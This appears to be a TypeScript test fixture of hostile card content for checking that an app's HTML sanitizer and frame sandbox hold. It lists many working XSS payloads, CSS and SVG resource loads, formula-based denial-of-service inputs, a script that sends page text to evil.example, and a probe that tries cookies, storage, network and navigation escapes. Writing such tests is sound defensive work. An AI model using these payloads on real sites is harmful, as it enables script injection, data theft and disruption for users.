/**
 * XSS attacks, and content that would block or cover the app. An attack that succeeds sets `window.attacked`
 * in the app's page, or requests "evil.example".
 */
export const xssSamples: Record<string, string> = {
  script: `<script>window.attacked = "script"</script>`,
  handler: `<img src="missing.png" onerror="window.attacked = 'onerror'">`,
  handlerOnText: `<b onclick="window.attacked = 'onclick'" onpointerover="window.attacked = 'over'">tap me</b>`,
  scriptLink: `<a href="javascript:window.attacked='link'">script link</a>`,
  hiddenScriptLink: `<a href=" &#1;java&#10;script:window.attacked='hidden link'">hidden script link</a>`,
  dataLink: `<a href="data:text/html,<script>opener.attacked='data link'</script>">data link</a>`,
  svg: `<svg width="20" height="20" onload="window.attacked = 'svg'"><script>window.attacked = 'svg script'</script><image href="https://evil.example/svg.png" /><circle cx="9" cy="9" r="9" /></svg>`,
  foreignObject: `<svg width="20" height="20"><foreignObject width="9" height="9"><img src="x" onerror="window.attacked = 'foreign'"></foreignObject></svg>`,
  svgReferences: `<svg width="20" height="20"><style>@import url(https://evil.example/svg.css);</style><use href="https://evil.example/use.svg#x" /><set attributeName="onclick" to="window.attacked = 'set'" /></svg>`,
  math: `<math><mtext><table><mglyph><style><img src="x" onerror="window.attacked = 'math'"></style></mglyph></table></mtext></math>`,
  // For a parser without scripting, the title ends the element, and the picture is real.
  noscript: `<noscript><p title="</noscript><img src=x onerror=window.attacked='noscript'>"></noscript>`,
  shadowRoot: `<div><template shadowrootmode="open"><img src="x" onerror="window.attacked = 'shadow'"></template></div>`,
  shadowFrame: `<div><template shadowrootmode="open"><iframe srcdoc="<script>new RTCPeerConnection(); top.postMessage('attacked', '*')</script>"></iframe></template></div>`,
  loadingStyle: `<p style="background: url(https://evil.example/background.png); list-style: url('https://evil.example/list.png')">style that loads</p>`,
  imageSet: `<p style="background: image-set('https://evil.example/set.png' 1x); border-image: url(https://evil.example/border.png) 1; content: url(https://evil.example/content.png)">picture set</p>`,
  styleSheet: `<style>@import "https://evil.example/import.css"; * { background: url(https://evil.example/all.png) !important; display: none }</style>`,
  coveringStyle: `<div class="fixed inset-0 z-50" style="position: fixed; inset: 0; z-index: 99999; background: red; transform: scale(9)">covers the app</div>`,
  stylesheetLink: `<link rel="stylesheet" href="https://evil.example/link.css"><link rel="prefetch" href="https://evil.example/prefetch">`,
  frame: `<iframe src="https://evil.example/frame"></iframe><iframe srcdoc="<script>top.attacked = 'frame'</script>"></iframe>`,
  object: `<object data="https://evil.example/object"></object><embed src="https://evil.example/embed">`,
  refresh: `<meta http-equiv="refresh" content="0; url=https://evil.example/refresh"><base href="https://evil.example/">`,
  form: `<form action="https://evil.example/form"><input name="q"><button>send</button></form>`,
  webPicture: `<img src="https://evil.example/pixel.png" srcset="https://evil.example/srcset.png 2x">`,
  pathPicture: `<img src="../../secret.txt"> <img src="file:///etc/passwd"> <img src="/index.html">`,
  webSound: `<audio autoplay src="https://evil.example/sound.mp3"></audio> [sound:https://evil.example/tag.mp3]`,
  formula: `\\(\\href{javascript:window.attacked='formula'}{x}\\) \\(\\includegraphics{https://evil.example/formula.png}\\) \\(\\htmlStyle{position:fixed;inset:0}{y}\\)`,
  endlessFormula: "\\(\\def\\x{\\x\\x}\\x\\) \\(\\rule{999999em}{999999em}\\)",
  deepFormula: `\\(${"\\sqrt{".repeat(400)}x${"}".repeat(400)}\\)`,
  wideFormula: `\\(\\begin{matrix}${"a&".repeat(3000)}a\\end{matrix}\\)`,
  growingFormula: `\\(\\def\\a{${"x".repeat(2000)}}${"\\a ".repeat(400)}\\)`,
  decodedText: `&lt;img src=x onerror="window.attacked = 'decoded'"&gt; <img src="red.svg">`,
  builtinNames: `<constructor>a</constructor><b class="constructor toString"><font size="constructor" color="valueOf">b</font></b>`,
  depth: `${"<b>".repeat(5000)}deep`,
  slot: `<content-slot data-index="0"></content-slot><content-slot data-index="__proto__"></content-slot>`,
};

/** Navigates the frame away, with the text of the card in the URL. */
export const leavingScript = `<script>
addEventListener("load", () => setTimeout(() => { location.href = "https://evil.example/?" + document.body.innerText; }));
</script>`;

/** Runs in the frame of a card, and lists everything that it could reach. */
export const frameProbe = `<pre id="probe">probing</pre><script type="module" id="module">
function window() {}
if (parent !== top) parent.postMessage(typeof RTCPeerConnection, "*");
</script><script>
(async () => {
  // This script runs again in the frames that it creates.
  if (parent !== top) return parent.postMessage(typeof RTCPeerConnection, "*");
  const ownScript = "<script>" + document.currentScript.text + "<\\/script>";
  const inFrame = (source, place = document.body) => new Promise((resolve, reject) => {
    addEventListener("message", ({ data }) => data === "function" && resolve());
    const frame = document.createElement("iframe");
    frame.srcdoc = source;
    Element.prototype.remove = () => {};
    place.append(frame);
    setTimeout(reject, 500);
  });
  const attempts = {
    page: () => parent.document.title,
    pageOfTop: () => top.document.body.innerHTML,
    storage: () => Storage.prototype.getItem.call(localStorage, "x"),
    cookies: () => document.cookie,
    database: () => new Promise((resolve, reject) => { const open = indexedDB.open("x"); open.onsuccess = resolve; open.onerror = reject; }),
    files: () => navigator.storage.getDirectory(),
    ownServer: () => fetch(location.ancestorOrigins[0] + "/index.html"),
    network: () => fetch("https://evil.example/fetch", { mode: "no-cors" }),
    socket: () => new Promise((resolve, reject) => { const socket = new WebSocket("wss://evil.example/socket"); socket.onopen = resolve; socket.onerror = reject; }),
    calls: () => new RTCPeerConnection(),
    frame: () => inFrame("<script>parent.postMessage('function', '*')<\\/script><img src=x onerror=parent.postMessage('function','*')>"),
    callsInFrame: () => inFrame(ownScript),
    // A module can redefine the window before its first line runs.
    callsInModule: () => inFrame("<script type='module'>" + document.getElementById("module").text + "<\\/script>"),
    callsInShadow: () => {
      const host = document.createElement("div");
      document.body.append(host);
      return inFrame(ownScript, host.attachShadow({ mode: "open" }));
    },
    blankFrame: () => {
      const frame = document.createElement("iframe");
      document.body.append(frame);
      return new frame.contentWindow.RTCPeerConnection();
    },
    form: () => new Promise((resolve, reject) => {
      const form = Object.assign(document.createElement("form"), { action: "https://evil.example/submit", target: "_top" });
      document.body.append(form);
      form.submit();
      reject();
    }),
    appHistory: () => { history.back(); throw new Error("refused"); },
    popup: () => { if (!open("https://evil.example/popup")) throw new Error("refused"); },
    navigationOfTop: () => { top.location.href = "https://evil.example/top"; },
  };
  // Returns true even if it is blocked.
  navigator.sendBeacon("https://evil.example/beacon", "x");
  const reached = [];
  for (const [name, attempt] of Object.entries(attempts)) {
    try { await attempt(); reached.push(name); } catch {}
  }
  document.getElementById("probe").textContent = "reached: " + (reached.join(", ") || "nothing");
})();
</script>`;
